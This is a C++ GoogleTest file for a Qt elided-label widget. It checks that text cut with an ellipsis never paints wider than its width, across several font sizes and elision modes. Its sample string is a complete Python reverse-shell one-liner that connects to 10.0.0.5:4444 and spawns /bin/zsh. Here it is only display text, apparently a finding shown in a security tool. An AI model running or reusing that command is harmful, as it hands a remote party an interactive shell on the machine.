// A text cut to a width with "…" is never wider than that width, so nothing paints past it: the
// Overview's Findings card lost the last glyph of pty.spawn("/bin/zsh") where the cut text came out
// a fraction of a pixel wider than its label.
#include "Views/Components/ElidedLabel.h"
#include "Views/Components/Elision.h"

#include <QApplication>
#include <QFontMetricsF>

#include <gtest/gtest.h>

#include <cmath>

namespace {

const QString summary = QStringLiteral(
    "python3 -c import socket,os,pty;s=socket.socket();s.connect((\"10.0.0.5\",4444));"
    "[os.dup2(s.fileno(),f) for f in (0,1,2)];pty.spawn(\"/bin/zsh\")");

TEST(Elision, ACutTextFitsItsWidthAndAWholeOneIsKeptWhole)
{
    for (const double points : {7.0, 7.5, 8.0, 9.0, 10.0, 11.0}) {
        QFont font = QApplication::font();
        font.setPointSizeF(points);
        const QFontMetricsF metrics(font);
        const qreal whole = metrics.horizontalAdvance(summary);
        for (const Qt::TextElideMode mode : {Qt::ElideMiddle, Qt::ElideRight, Qt::ElideLeft}) {
            ElidedLabel label(summary, mode);
            label.setFont(font);
            int over = 0;
            for (int width = 60; width < whole + 2; ++width) {
                label.resize(width, label.sizeHint().height());
                if (metrics.horizontalAdvance(label.shownText()) > width) ++over;
            }
            EXPECT_EQ(over, 0) << points << " points, mode " << int(mode);
            label.resize(int(std::ceil(whole)), label.sizeHint().height());
            EXPECT_EQ(label.shownText(), summary) << "fits exactly: not cut";
            label.resize(label.sizeHint());
            EXPECT_EQ(label.shownText(), summary) << "at the size it asks for";
        }
        EXPECT_TRUE(elidedText(metrics, summary, Qt::ElideRight, 3).size() <= 1) << "no room: at most the \"…\"";
    }
}

} // namespace
